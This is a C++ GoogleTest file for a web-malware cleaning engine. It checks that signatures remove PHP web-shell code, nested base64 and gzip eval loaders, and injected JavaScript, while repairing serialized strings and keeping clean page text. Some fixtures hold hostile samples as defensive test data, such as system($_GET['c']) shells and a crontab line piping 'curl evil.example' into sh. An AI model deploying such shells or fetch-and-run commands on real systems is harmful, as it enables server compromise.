#include "purivo/clean.hpp"

#include <chrono>
#include <optional>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "pcre2_utils/pcre2_utils.hpp"
#include "support/clean_db_writer.hpp"
#include "support/deflate.hpp"
#include "utils/base64.hpp"

namespace purivo_clean_test {

namespace clean = purivo::clean;
using support::CleanDbLine;

std::vector<purivo::signatures::CleanSignature> load_set(const std::vector<CleanDbLine>& lines) {
    auto set = purivo::signatures::parse_tsv_signatures(support::clean_db_text(lines), false);
    EXPECT_TRUE(set.has_value());
    return set ? std::move(set->signatures) : std::vector<purivo::signatures::CleanSignature>{};
}

std::string eval_b64(std::string_view code, std::string_view quote = "'") {
    return "eval(base64_decode(" + std::string(quote) + utils::base64::encode(code) + std::string(quote) + "));";
}

std::vector<std::string> ids(const clean::CleanOutcome& out) {
    std::vector<std::string> v;
    for (const auto& m : out.matched) v.push_back(m.id);
    return v;
}

struct EngineCase {
    std::string name;
    std::vector<CleanDbLine> sigs;
    std::string input;
    std::string path = "/home/u/www/index.php";
    // Absent: the file is condemned.
    std::optional<std::string> expected;
    std::vector<std::string> matched;
    bool matched_unchanged = false;
    bool whole_lines = false;
};

class CleanContentTable : public ::testing::TestWithParam<EngineCase> {};

TEST_P(CleanContentTable, GivesTheExpectedOutcome) {
    const EngineCase& c = GetParam();
    const auto out = clean::clean_content(c.input, c.path, load_set(c.sigs), false, c.whole_lines);
    EXPECT_EQ(out.content, c.expected);
    EXPECT_EQ(ids(out), c.matched);
    EXPECT_EQ(out.matched_unchanged, c.matched_unchanged);
    if (!c.expected) {
        EXPECT_TRUE(out.whitespace_only);
    }
}

const std::string CHR_EVAL_PAGE = "<?php $f = chr(101).chr(118).chr(97).chr(108); echo 'a page with more text';";
const std::string SERIALIZED_PAGE = R"(a:1:{s:4:"body";s:11:"hello world";})";

INSTANTIATE_TEST_SUITE_P(
    Engine, CleanContentTable,
    ::testing::Values(
        EngineCase{.name = "EditRemovesRawMatch",
                   .sigs = {{.id = "E0", .type = "0", .pattern = R"(eval\(@<v>@\);)", .replacement = ""}},
                   .input = "<?php echo 1; eval($x); echo 2;",
                   .expected = "<?php echo 1;  echo 2;",
                   .matched = {"E0"}},
        EngineCase{.name = "EditTypesFourAndFiveActAlike",
                   .sigs = {{.id = "E4", .type = "4", .pattern = "bad1", .replacement = "ok"},
                            {.id = "E5", .type = "+5", .pattern = "bad2", .replacement = "ok"}},
                   .input = "<?php echo 'bad1 bad2 bad1';",
                   .expected = "<?php echo 'ok ok ok';",
                   .matched = {"E4", "E5"}},
        EngineCase{.name = "CaptureGroupsInTemplate",
                   .sigs = {{.id = "E", .pattern = R"(wrap\((@<id>@)\))", .replacement = "  [$1]$9  "}},
                   .input = "<?php x(wrap(abc));",
                   .expected = "<?php x([abc]);",
                   .matched = {"E"}},
        EngineCase{.name = "PhpTemplateKeepsASpace",
                   .sigs = {{.id = "E", .pattern = R"(<\?php\s*@eval\(@<v>@\);)", .replacement = "<?php"}},
                   .input = "<?php @eval($z);echo 3;",
                   .expected = "<?php echo 3;",
                   .matched = {"E"}},
        EngineCase{.name = "IdenticalReplacementStopsAfterTwentyPasses",
                   .sigs = {{.id = "E", .pattern = "same", .replacement = "same"}},
                   .input = "<?php echo 'same';",
                   .expected = "<?php echo 'same';",
                   .matched = {"E"}},
        EngineCase{.name = "EditLeavingOnlyBlanksCondemnsAndStops",
                   .sigs = {{.id = "E", .pattern = R"(<\?php.*)", .replacement = ""},
                            {.id = "Never", .pattern = ".", .replacement = "x"}},
                   .input = "  \n<?php evil();",
                   .expected = std::nullopt,
                   .matched = {"E"}},
        EngineCase{.name = "EmptyTagsGoOnceSomethingActed",
                   .sigs = {{.id = "E", .pattern = "evil\\(\\);", .replacement = ""}},
                   .input = "<?php ?>A<? evil(); ?>B<?php\n?>C",
                   .expected = "ABC",
                   .matched = {"E"}},
        EngineCase{.name = "NothingActedLeavesEmptyTags",
                   .sigs = {{.id = "E", .pattern = "absent", .replacement = ""}},
                   .input = "<?php ?>A<?php echo 1; ?>",
                   .expected = "<?php ?>A<?php echo 1; ?>",
                   .matched = {}},
        EngineCase{.name = "MaskThatDoesNotApplyIsNeverMatched",
                   .sigs = {{.id = "J", .mask = "MENDRA_JS", .pattern = "evil", .replacement = ""},
                            {.id = "C", .mask = R"(\.inc$)", .type = "1", .pattern = "evil"}},
                   .input = "<?php evil();",
                   .expected = "<?php evil();",
                   .matched = {}},
        EngineCase{.name = "DetectInsideSerializedStringEmptiesIt",
                   .sigs = {{.id = "D", .type = "1", .pattern = "hello w"}},
                   .input = SERIALIZED_PAGE,
                   .expected = R"(a:1:{s:4:"body";s:0:"";})",
                   .matched = {"D"}},
        EngineCase{.name = "DetectOutsideSerializedStringCondemnsAndStops",
                   .sigs = {{.id = "D", .type = "1", .pattern = "evil"},
                            {.id = "Never", .pattern = ".", .replacement = "x"}},
                   .input = "<?php evil(); ?><p>page</p>",
                   .expected = std::nullopt,
                   .matched = {"D"}},
        // The detect signature matches only the input bytes: the text is gone from the
        // current bytes, so its input offset must not pick a position there (it would
        // land inside "hello world" or condemn the page).
        EngineCase{.name = "DetectOnInputOnlyDoesNotEmptyUnrelatedSerializedString",
                   .sigs = {{.id = "E", .pattern = R"(evil\("BAD"\);)", .replacement = ""},
                            {.id = "D", .type = "1", .pattern = "BAD"}},
                   .input = R"(<?php evil("BAD"); ?>s:11:"hello world";)",
                   .expected = R"(s:11:"hello world";)",
                   .matched = {"E"},
                   .matched_unchanged = true},
        EngineCase{.name = "DetectOnInputOnlyDoesNotCondemnThePage",
                   .sigs = {{.id = "E", .pattern = R"(evil\("BAD"\);)", .replacement = ""},
                            {.id = "D", .type = "1", .pattern = "BAD"}},
                   .input = R"(<?php evil("BAD"); ?><p>page</p>)",
                   .expected = "<p>page</p>",
                   .matched = {"E"},
                   .matched_unchanged = true},
        EngineCase{.name = "DetectInBase64ViewThatMapsNowhereChangesNothing",
                   .sigs = {{.id = "D", .type = "1", .pattern = R"(system\(\$_GET)"}},
                   .input = "<?php " + eval_b64("system($_GET['c']);") + " ?>" + SERIALIZED_PAGE,
                   .expected = "<?php " + eval_b64("system($_GET['c']);") + " ?>" + SERIALIZED_PAGE,
                   .matched = {},
                   .matched_unchanged = true},
        EngineCase{.name = "TypeThreeOnNormalizedViewMapsIntoSerializedString",
                   .sigs = {{.id = "T3", .type = "3", .pattern = "'eval'"}},
                   .input = R"(a:1:{s:4:"code";s:15:"x='ev' . 'al' y";})",
                   .expected = R"(a:1:{s:4:"code";s:0:"";})",
                   .matched = {"T3"}},
        EngineCase{.name = "TypeThreeOutsideSerializedStringCondemns",
                   .sigs = {{.id = "T3", .type = "3", .pattern = "'eval'"}},
                   .input = "<?php $f = 'ev' . 'al';",
                   .expected = std::nullopt,
                   .matched = {"T3"}},
        EngineCase{.name = "NormalizedMatchMapsOverCommentsAndBlanks",
                   .sigs = {{.id = "N", .pattern = R"(eval\(\$x\);)", .replacement = ""}},
                   .input = "<?php\n@eval(/* c */$x) ;\necho 1;",
                   .expected = "<?php\n@\necho 1;",
                   .matched = {"N"}},
        EngineCase{.name = "UnmappableSmallNormalizedMatchLeavesFile",
                   .sigs = {{.id = "N", .pattern = "'eval'", .replacement = ""}},
                   .input = CHR_EVAL_PAGE,
                   .expected = CHR_EVAL_PAGE,
                   .matched = {},
                   .matched_unchanged = true},
        EngineCase{.name = "UnmappableWholeViewMatchReplacesTheFile",
                   .sigs = {{.id = "N", .pattern = R"(\A.*'eval'.*\z)", .replacement = "<?php echo 'clean';"}},
                   .input = "<?php $f = chr(101).chr(118).chr(97).chr(108);",
                   .expected = "<?php echo 'clean';",
                   .matched = {"N"}},
        // Nothing meaningful left: only when neither PHP code nor text outside PHP
        // remains.
        EngineCase{.name = "HtmlAfterRemovedCodeIsKept",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php eval($_POST['x']); ?>\n<html><body>hi</body></html>",
                   .expected = "\n<html><body>hi</body></html>",
                   .matched = {"E"}},
        EngineCase{.name = "HtmlCommentAfterRemovedCodeIsKept",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php eval($_POST['x']); ?><!-- site footer -->",
                   .expected = "<!-- site footer -->",
                   .matched = {"E"}},
        EngineCase{.name = "JavaScriptWithSlashCommentsIsKept",
                   .sigs = {{.id = "E", .pattern = R"(document\.write\(evil\);)", .replacement = ""}},
                   .input = "// menu script\n# not a php comment here\ndocument.write(evil);",
                   .path = "/home/u/www/menu.js",
                   .expected = "// menu script\n# not a php comment here\n",
                   .matched = {"E"}},
        EngineCase{.name = "OnlyPhpCommentsLeftIsNothing",
                   .sigs = {{.id = "E", .pattern = R"(eval\(\$_POST\['x'\]\);)", .replacement = ""}},
                   .input = "<?php /* dropper */ eval($_POST['x']); // end\n# more\n?>\n",
                   .expected = std::nullopt,
                   .matched = {"E"}},
        EngineCase{.name = "CrontabRemovesWholeLines",
                   .sigs = {{.id = "C", .pattern = R"(curl \S+ \| sh)", .replacement = "ignored"}},
                   .input = "0 * * * * /bin/backup\n*/5 * * * * curl evil.example | sh >/dev/null\n1 1 * * * x\n",
                   .path = "crontab:alice",
                   .expected = "0 * * * * /bin/backup\n1 1 * * * x\n",
                   .matched = {"C"},
                   .whole_lines = true}),
    [](const ::testing::TestParamInfo<EngineCase>& param_info) { return param_info.param.name; });

TEST(CleanContent, MatchedSignatureRecordsTypeAndEmptied) {
    const auto sigs = load_set({{.id = "E", .type = "4", .pattern = R"(<\?php evil\(\);)", .replacement = ""},
                                {.id = "F", .type = "5", .pattern = "x", .replacement = "y"}});
    const auto out = clean::clean_content("<?php evil();", "/a.php", sigs, false, false);
    ASSERT_EQ(out.matched.size(), 1U);
    EXPECT_EQ(out.matched[0], (clean::MatchedSignature{"E", true, 4}));
    EXPECT_FALSE(out.content);
}

// A file whose view matches can only be located by the fuzzy search: with the
// budget spent it is reported, not replaced on the strength of the match's size.
TEST(CleanContent, MappingPastItsBudgetIsReportedNotGuessed) {
    const auto sigs = load_set({{.id = "N", .pattern = R"(\A.*'eval'.*\z)", .replacement = "<?php echo 'clean';"},
                                {.id = "M", .pattern = R"(eval\(\$x\);)", .replacement = ""}});
    const std::string input = "<?php $f = chr(101).chr(118).chr(97).chr(108);";
    clean::CleanLimits spent;
    spent.mapping_budget = std::chrono::milliseconds(0);
    const auto out = clean::clean_content(input, "/a.php", sigs, false, false, spent);
    EXPECT_EQ(out.content, input);
    EXPECT_TRUE(out.matched.empty());
    EXPECT_TRUE(out.matched_unchanged);
    EXPECT_TRUE(out.mapping_timed_out);

    const auto relaxed = clean::clean_content(input, "/a.php", sigs, false, false);
    EXPECT_FALSE(relaxed.mapping_timed_out);
    EXPECT_EQ(relaxed.content, "<?php echo 'clean';");

    // Exact finds need no budget.
    const auto exact = clean::clean_content("<?php eval($x); echo 1;", "/a.php", sigs, false, false, spent);
    EXPECT_EQ(exact.content, "<?php  echo 1;");
}

std::string nested_payload(int depth, std::string_view core, std::string_view after_tag = " ") {
    std::string code(core);
    for (int i = 0; i < depth; ++i) code = "<?php" + std::string(after_tag) + eval_b64(code);
    return code;
}

struct BlockCase {
    std::string name;
    std::string input;
    std::optional<std::string> expected;  // absent: left as it was
    bool matched_unchanged = false;
};

class EncodedBlockTable : public ::testing::TestWithParam<BlockCase> {};

TEST_P(EncodedBlockTable, ReplacesTheWholeBlock) {
    const BlockCase& c = GetParam();
    const auto sigs = load_set({{.id = "B", .pattern = R"(system\(\$_GET\['c'\]\);)", .replacement = "/*x*/"}});
    const auto out = clean::clean_content(c.input, "/w/a.php", sigs, false, false);
    EXPECT_EQ(out.content, c.expected.value_or(c.input));
    EXPECT_EQ(out.matched.size(), c.expected ? 1U : 0U);
    EXPECT_EQ(out.matched_unchanged, c.matched_unchanged);
}

const std::string BAD_CODE = "system($_GET['c']);";

INSTANTIATE_TEST_SUITE_P(
    Engine, EncodedBlockTable,
    ::testing::Values(
        BlockCase{"PlainBlockWithSemicolon", "<?php " + eval_b64(BAD_CODE) + "\necho 'ok';",
                  "<?php /*x*/\necho 'ok';"},
        BlockCase{"PlainBlockWithoutSemicolon",
                  "<?php " + eval_b64(BAD_CODE).substr(0, eval_b64(BAD_CODE).size() - 1) + "\necho 'ok';",
                  "<?php /*x*/\necho 'ok';"},
        BlockCase{"DoubleQuotedLiteral", "<?php " + eval_b64(BAD_CODE, "\"") + "\necho 'ok';",
                  "<?php /*x*/\necho 'ok';"},
        BlockCase{"GzinflateBlock",
                  "<?php eval(gzinflate(base64_decode('" + utils::base64::encode(support::deflate_bytes(BAD_CODE)) +
                      "')));\necho 'ok';",
                  "<?php /*x*/\necho 'ok';"},
        BlockCase{"GzuncompressBlock",
                  "<?php eval(gzuncompress(base64_decode('" +
                      utils::base64::encode(support::deflate_bytes(BAD_CODE, {.window_bits = 15})) +
                      "')));\necho 'ok';",
                  "<?php /*x*/\necho 'ok';"},
        BlockCase{"OnlyTheSecondOfTwoBlocksMatches",
                  "<?php " + eval_b64("echo 'harmless code';") + "\n" + eval_b64(BAD_CODE) + "\necho 'ok';",
                  "<?php " + eval_b64("echo 'harmless code';") + "\n/*x*/\necho 'ok';"},
        BlockCase{"NestedLayersToTheDepthLimit", "<?php " + eval_b64(nested_payload(19, BAD_CODE)) + "\necho 1;",
                  "<?php /*x*/\necho 1;"},
        BlockCase{"TooDeeplyNestedIsLeft", "<?php " + eval_b64(nested_payload(22, BAD_CODE)) + "\necho 1;",
                  std::nullopt},
        BlockCase{"TwoBlanksAfterTheInnerTagAreNotUnwrapped",
                  "<?php " + eval_b64(nested_payload(1, BAD_CODE, "  ")) + "\necho 1;", std::nullopt, true}),
    [](const ::testing::TestParamInfo<BlockCase>& param_info) { return param_info.param.name; });

TEST(EncodedBlocks, GotoViewShareDecidesEmptying) {
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    auto code = pcre2_utils::Pcre2Code::create("x+", true, true, true, false);
    ASSERT_TRUE(code);
    const std::string view = std::string(500, 'x') + std::string(500, '-');
    std::string w = "file";
    EXPECT_TRUE(clean::try_goto_block_replacement(w, *code, view, ctx));
    EXPECT_EQ(w, "");
    w = "file";
    EXPECT_FALSE(clean::try_goto_block_replacement(w, *code, view.substr(1) + "-", ctx));
    EXPECT_EQ(w, "file");
}

// A match that only shows once the block is decoded in place, reaching from the
// file's own code into the block: the raw code it covers and the whole block go, the
// rest of the file keeps its bytes (not the normalised form the match was seen in).
TEST(EncodedBlocks, MatchReachingIntoABlockEditsTheRawBytes) {
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    auto code = pcre2_utils::Pcre2Code::create(R"(\$a=1;system\()", true, true, true, false);
    ASSERT_TRUE(code);
    std::string w = "<?php  $a = 1; " + eval_b64(BAD_CODE) + "\necho  'ok'; // note";
    EXPECT_TRUE(clean::try_base64_block_replacement(w, *code, "/*x*/", ctx, false));
    EXPECT_EQ(w, "<?php  /*x*/\necho  'ok'; // note");

    // A kept group comes back as the file's own bytes; one that lies in the decoded
    // code has none, and the block is left alone.
    auto keep = pcre2_utils::Pcre2Code::create(R"((\$a=1;)system\()", true, true, true, false);
    auto keep_decoded = pcre2_utils::Pcre2Code::create(R"((system)\(\$_GET)", true, true, true, false);
    ASSERT_TRUE(keep && keep_decoded);
    const std::string input = "<?php  $a = 1; " + eval_b64(BAD_CODE) + "\necho  'ok';";
    w = input;
    EXPECT_TRUE(clean::try_base64_block_replacement(w, *keep, "$1", ctx, false));
    EXPECT_EQ(w, "<?php  $a = 1;\necho  'ok';");
    w = input;
    EXPECT_FALSE(clean::try_base64_block_replacement(w, *keep_decoded, "/*$1*/", ctx, false));
    EXPECT_EQ(w, input);
}

TEST(EncodedBlocks, MalformedBlocksAreSkipped) {
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    auto code = pcre2_utils::Pcre2Code::create("system", true, true, true, false);
    ASSERT_TRUE(code);
    const std::string payload = utils::base64::encode("system('x');");
    const std::string raw_payload = utils::base64::encode(support::deflate_bytes("system('x');"));
    const std::string huge = utils::base64::encode(support::deflate_bytes(std::string(2'000'000, 'a') + "system"));
    for (const std::string& w0 : {
             std::string("eval(base64_decode('c3lzdGVtAA')); "),       // 10 characters
             "eval(base64_decode(`" + payload + "`));",               // backtick
             "eval(gzinflate(base64_decode('" + raw_payload + "'));", // two closing parentheses
             "eval(gzinflate(base64_decode('" + huge + "')));",       // inflates too far
         }) {
        std::string w = w0;
        EXPECT_FALSE(clean::try_base64_block_replacement(w, *code, "", ctx, false)) << w0.substr(0, 40);
        EXPECT_EQ(w, w0);
    }
}

TEST(EditPrimitives, ExpandBackreferences) {
    const pcre2_utils::GroupList groups = {std::string("whole"), std::string("X")};
    EXPECT_EQ(clean::expand_backreferences("a$1b$9c", groups), "aXbc");
    EXPECT_EQ(clean::expand_backreferences("$", groups), "$");
    EXPECT_EQ(clean::expand_backreferences("$a", groups), "$a");
    EXPECT_EQ(clean::expand_backreferences("$12", groups), "X2");
    EXPECT_EQ(clean::expand_backreferences("$$1", groups), "$X");
    EXPECT_EQ(clean::expand_backreferences("[$0]", groups), "[whole]");
}

TEST(EditPrimitives, ReplacementKeepsSerializedLengths) {
    const std::string text = R"(s:10:"xx bad yyy";)";
    const std::size_t at = text.find("bad");
    EXPECT_EQ(clean::apply_replacement(text, "ok", at, at + 3, false), R"(s:9:"xx ok yyy";)");
    EXPECT_EQ(clean::apply_replacement(text, "", at, at + 3, false), R"(s:7:"xx  yyy";)");
    EXPECT_EQ(clean::apply_replacement("xx bad yyy", "ok", 3, 6, false), "xx ok yyy");
    EXPECT_EQ(clean::apply_replacement("a\nb mid b\nc\n", "R", 4, 6, true), "a\nc\n");
    EXPECT_EQ(clean::apply_replacement("a\nb mid", "R", 4, 6, true), "a\n");
    // A match that takes its line's line feed removes that line and not the next.
    EXPECT_EQ(clean::apply_replacement("a\nb mid\nc\n", "R", 2, 8, true), "a\nc\n");
    EXPECT_EQ(clean::apply_replacement("a\nb\n", "R", 2, 4, true), "a\n");
}

TEST(EditPrimitives, ClearSerializedValue) {
    EXPECT_EQ(clean::clear_serialized_value(R"(x;s:5:"hello";)", 8), R"(x;s:0:"";)");
    EXPECT_EQ(clean::clear_serialized_value(R"(s:5:\"hello\";)", 8), R"(s:0:\"\";)");
    EXPECT_EQ(clean::clear_serialized_value(R"(s:5:"hello";)", 2), std::nullopt);
    EXPECT_EQ(clean::clear_serialized_value("no strings here", 3), std::nullopt);
    // A declared length past the end of the text is not a string.
    EXPECT_EQ(clean::clear_serialized_value(R"(s:99:"hello";)", 8), std::nullopt);
    EXPECT_EQ(clean::clear_serialized_value(R"(s:99999999999999999999999:"hello";)", 30), std::nullopt);
}

std::string serialized_string(const std::string& value) {
    return "s:" + std::to_string(value.size()) + ":\"" + value + "\";";
}

TEST(EditPrimitives, SerializedStringIsTheNearestWhoseLengthHolds) {
    const std::string nested = serialized_string("ab" + serialized_string("xyz") + "cd");
    const auto inner = clean::get_serialized_length(nested, nested.find('y'));
    ASSERT_TRUE(inner);
    EXPECT_EQ(inner->declared, 3U);
    const auto outer = clean::get_serialized_length(nested, nested.find('b'));
    ASSERT_TRUE(outer);
    EXPECT_EQ(outer->declared, 14U);
    // A length the text does not bear out (no closing quote and ";" after it) is no string.
    EXPECT_EQ(clean::get_serialized_length(R"(s:4:"abc";x)", 6), std::nullopt);
    EXPECT_EQ(clean::get_serialized_length(R"(s:2:"abc";)", 6), std::nullopt);
    // A string that ended before the position does not hold it.
    EXPECT_EQ(clean::get_serialized_length(R"(s:1:"a";bad)", 9), std::nullopt);
}

TEST(EditPrimitives, ReplacementTouchesOnlyLengthsItCanKeepRight) {
    struct Row {
        std::string text;
        std::string needle;
        std::string replacement;
        std::optional<std::string> checked;  // none: refused
        std::string unchecked;
    };
    const std::vector<Row> rows = {
        // Inside a value: its length and the lengths of the strings around it.
        {serialized_string("ab" + serialized_string("x bad y") + "cd"), "bad", "",
         serialized_string("ab" + serialized_string("x  y") + "cd"),
         serialized_string("ab" + serialized_string("x  y") + "cd")},
        // A declared length the text does not bear out stays as it is.
        {R"(s:99:"x bad y";)", "bad", "", R"(s:99:"x  y";)", R"(s:99:"x  y";)"},
        // Outside every value.
        {R"(s:1:"a";bad)", "bad", "ok", R"(s:1:"a";ok)", R"(s:1:"a";ok)"},
        // Across the end of a value.
        {R"(s:5:"a bad";i:1;)", R"(bad";i)", "", std::nullopt, R"(s:5:"a :1;)"},
        // Into the header.
        {R"(x s:5:"a bad";)", R"(x s:5)", "", std::nullopt, R"(:"a bad";)"},
    };
    for (const auto& row : rows) {
        const auto at = row.text.find(row.needle);
        ASSERT_NE(at, std::string::npos) << row.text;
        const std::size_t end = at + row.needle.size();
        EXPECT_EQ(clean::try_apply_replacement(row.text, row.replacement, at, end, false), row.checked) << row.text;
        EXPECT_EQ(clean::apply_replacement(row.text, row.replacement, at, end, false), row.unchecked) << row.text;
    }
    // Emptying a nested string shortens the one around it by its value.
    const std::string nested = serialized_string("ab" + serialized_string("hello") + "cd");
    EXPECT_EQ(clean::clear_serialized_value(nested, nested.find('e')),
              serialized_string("ab" + serialized_string("") + "cd"));
}

struct EmptyTagRow {
    std::string name;
    std::string input;
    std::string after_removal;
    bool nothing_left;  // apply_empty_tag_removal's answer
};

TEST(EditPrimitives, EmptyTagRemovalOnPhpHtmlAndJavaScript) {
    const std::vector<EmptyTagRow> rows = {
        {"PhpEmptyBlockBeforeCode", "<?php\n\n?>\n<?php echo 1; ?>", "<?php echo 1; ?>", false},
        {"PhpOnlyComments", "<?php\n// left by the cleaner\n/* x */\n?>\n", "<?php\n// left by the cleaner\n/* x */\n?>\n",
         true},
        {"PhpOpenTagAlone", "\n<?php \n", "", true},
        {"PhpTwoOpenTags", "<?php\n<?php\n", "", true},
        {"HtmlKeepsItsText", "<html><body><?php  ?></body></html>\n", "<html><body></body></html>\n", false},
        {"HtmlCommentIsText", "<!-- c --><? ?>", "<!-- c -->", false},
        {"HtmlLeadingBlanksBeforeATag", "  \n<?= $x ?><p>a</p>", "<?= $x ?><p>a</p>", false},
        {"JavaScriptKeepsItsCode", "var a = 1;<?php\n?>\nalert(a);\n", "var a = 1;\nalert(a);\n", false},
        {"JavaScriptEmptyShortBlock", "<? ?>document.write(1);", "document.write(1);", false},
        {"ByteOrderMarkAndBlanks", "\xEF\xBB\xBF\r\n", "", true},
        {"CloseTagAlone", " ?> ", "", true},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        EXPECT_EQ(clean::remove_empty_php_tags_bytes(row.input), row.after_removal);
        std::string w = row.input;
        EXPECT_EQ(clean::apply_empty_tag_removal(w), row.nothing_left);
        EXPECT_EQ(w, row.nothing_left ? std::string() : row.after_removal);
    }
}

TEST(EditPrimitives, EmptyPhpTags) {
    EXPECT_EQ(clean::remove_empty_php_tags_bytes("a<?php  ?>b<? ?>c"), "abc");
    EXPECT_EQ(clean::remove_empty_php_tags_bytes("  <?php \n "), "");
    EXPECT_EQ(clean::remove_empty_php_tags_bytes("\n\n<?php echo 1;"), "<?php echo 1;");
    EXPECT_EQ(clean::remove_empty_php_tags_bytes("\xEF\xBB\xBF \n"), "");
    std::string w = "<?php /* a */ // b\n ?>";
    EXPECT_TRUE(clean::apply_empty_tag_removal(w));
    EXPECT_EQ(w, "");
    w = "<?php echo 1; ?>";
    EXPECT_FALSE(clean::apply_empty_tag_removal(w));
}

struct MappingCase {
    std::string raw;
    std::string needle;
    std::optional<std::string> found;  // the raw text of the range
};

TEST(Mapping, FindsNormalizedTextInRaw) {
    const std::vector<MappingCase> cases = {
        {"x eval( $x ) ; y", "eval($x);", "eval( $x ) ;"},
        {"x @eval(/* c */$x); y", "eval($x);", "eval(/* c */$x);"},
        {"$v = 'a' . 'b' . 'c';", "abc", "a' . 'b' . 'c"},
        {"\"\\x61bc\"", "abc", "\\x61bc"},
        {"\"\\141bc\"", "abc", "\\141bc"},
        {"%61bc", "abc", "%61bc"},
        {"caf\xE9!", "caf\xC3\xA9!", "caf\xE9!"},
        {"eval(/*" + std::string(20'000, '-') + "*/$x);", "eval($x);", std::nullopt},
        {"eval(" + std::string(300, ' ') + "$x);", "eval( $x);", std::nullopt},
        {"nothing alike", "eval($x);", std::nullopt},
        {"   ", "   ", "   "},
    };
    for (const auto& c : cases) {
        const auto span = clean::find_normalized_text_in_raw(c.raw, c.needle);
        std::optional<std::string> got;
        if (span) got = c.raw.substr(span->first, span->second - span->first);
        EXPECT_EQ(got, c.found) << c.raw.substr(0, 40) << " / " << c.needle;
    }
}

TEST(Mapping, ImplausiblyShortRangeIsNotMapped) {
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    auto code = pcre2_utils::Pcre2Code::create(R"(a\s+b)", true, true, true, false);
    ASSERT_TRUE(code);
    clean::MappingBudget budget(clean::DEFAULT_MAPPING_BUDGET);
    int no_progress = 5;
    // Three raw bytes for a view match of nine.
    std::string w = "a b";
    EXPECT_EQ(clean::try_normalized_match_inner(w, *code, "Z", "a       b", ctx, false, no_progress, false, budget),
              clean::MapResult::MatchedNotMappable);
    EXPECT_EQ(w, "a b");
    w = "a  b";
    EXPECT_EQ(clean::try_normalized_match_inner(w, *code, "Z", "a  b", ctx, false, no_progress, false, budget),
              clean::MapResult::Replaced);
    EXPECT_EQ(w, "Z");
    EXPECT_EQ(no_progress, 0);
    w = "x a b";
    EXPECT_EQ(clean::try_normalized_match_inner(w, *code, "a b", "a b", ctx, false, no_progress, false, budget),
              clean::MapResult::Replaced);
    EXPECT_EQ(no_progress, 1);
    EXPECT_EQ(clean::try_normalized_match_inner(w, *code, "Z", "no match", ctx, false, no_progress, false, budget),
              clean::MapResult::NoMatch);
}

TEST(Mapping, EscapeParsers) {
    EXPECT_EQ(clean::try_parse_hex_escape("\\x41", 0), (std::pair<unsigned char, std::size_t>{0x41, 4}));
    EXPECT_EQ(clean::try_parse_hex_escape("\\x4z", 0), (std::pair<unsigned char, std::size_t>{0x4, 3}));
    EXPECT_EQ(clean::try_parse_hex_escape("\\xE9", 0), std::nullopt);
    EXPECT_EQ(clean::try_parse_octal_escape("\\101", 0), (std::pair<unsigned char, std::size_t>{0x41, 4}));
    EXPECT_EQ(clean::try_parse_octal_escape("\\351", 0), std::nullopt);
    EXPECT_EQ(clean::try_parse_url_encoding("%41", 0), (std::pair<unsigned char, std::size_t>{0x41, 3}));
    EXPECT_EQ(clean::try_parse_url_encoding("%4", 0), std::nullopt);
    EXPECT_EQ(clean::backtrack_over_whitespace_and_comments("ab /* c */  x", 12), 2U);
    EXPECT_EQ(clean::backtrack_over_whitespace_and_comments("   x", 3), 0U);
}

}  // namespace purivo_clean_test

namespace purivo_clean_test {

TEST(ContentObject, ViewsExistOnlyWhereTheyApply) {
    const std::string loader = "<?php " + eval_b64("echo 'payload';");
    const purivo::content::ContentObject with_loader(loader, false);
    ASSERT_TRUE(with_loader.base64_expanded());
    EXPECT_NE(with_loader.base64_expanded()->find("payload"), std::string::npos);
    EXPECT_FALSE(with_loader.goto_unwrapped());
    EXPECT_FALSE(with_loader.decoded());

    const purivo::content::ContentObject plain("<?php echo 1; // c\n", true);
    EXPECT_FALSE(plain.base64_expanded());
    EXPECT_FALSE(plain.goto_unwrapped());
    EXPECT_FALSE(plain.decoded());
    EXPECT_FALSE(plain.decoded_normalized());

    // A decoder that gives the text back unchanged gives no view.
    const auto same = [](std::string_view raw) { return std::optional<std::string>(raw); };
    EXPECT_FALSE(purivo::content::ContentObject("<?php x();", true, same).decoded());
    const auto decoded = [](std::string_view) { return std::optional<std::string>("<?php  run( 1 );"); };
    const purivo::content::ContentObject obj("<?php x();", true, decoded);
    ASSERT_TRUE(obj.decoded());
    EXPECT_EQ(obj.decoded()->text, "<?php  run( 1 );");
    EXPECT_TRUE(obj.decoded_normalized());
    EXPECT_FALSE(purivo::content::ContentObject("<?php x();", false, decoded).decoded());
}

// The decoded view is only reached through its builder. A match found there alone is
// edited in the file's own bytes where they read as the match; the decoded code never
// takes the file's place.
TEST(CleanContent, DecodedViewMatchIsEditedInTheRawBytes) {
    const auto sigs = load_set({{.id = "D", .pattern = R"(^run\(1\);)", .replacement = ""}});
    const std::string input = "<?php $o = 'obfuscated'; run(1); echo 'kept';";
    clean::CleanLimits limits;
    limits.decode = [](std::string_view) { return std::optional<std::string>("<?php\nrun(1);\necho 'kept';"); };
    const auto on = clean::clean_content(input, "/a.php", sigs, true, false, limits);
    EXPECT_EQ(on.content, "<?php $o = 'obfuscated';  echo 'kept';");
    EXPECT_EQ(ids(on), std::vector<std::string>{"D"});

    const auto off = clean::clean_content(input, "/a.php", sigs, false, false, limits);
    EXPECT_EQ(off.content, input);
    EXPECT_TRUE(off.matched.empty());
}

// A template that keeps a group of a match seen in the normalised view writes back the
// file's own bytes for that group, comments and spacing included.
TEST(CleanContent, KeptGroupOfAViewMatchIsTheFilesOwnText) {
    const auto sigs = load_set({{.id = "G", .pattern = R"((\$a='x';)eval\(\$_POST\['p'\]\);)", .replacement = "$1"}});
    const std::string input = "<?php /* keep */ $a = /* c */ 'x'; @eval($_POST['p']);\necho 1;";
    const auto out = clean::clean_content(input, "/a.php", sigs, false, false);
    EXPECT_EQ(out.content, "<?php /* keep */ $a = /* c */ 'x';\necho 1;");
    EXPECT_EQ(ids(out), std::vector<std::string>{"G"});
}

TEST(CleanContent, DecodedViewMatchWithoutRawBytesLeavesTheFile) {
    const auto sigs = load_set({{.id = "D", .pattern = R"(run\(1\);)", .replacement = ""}});
    const std::string input = "<?php $o = 'obfuscated'; x();";
    clean::CleanLimits limits;
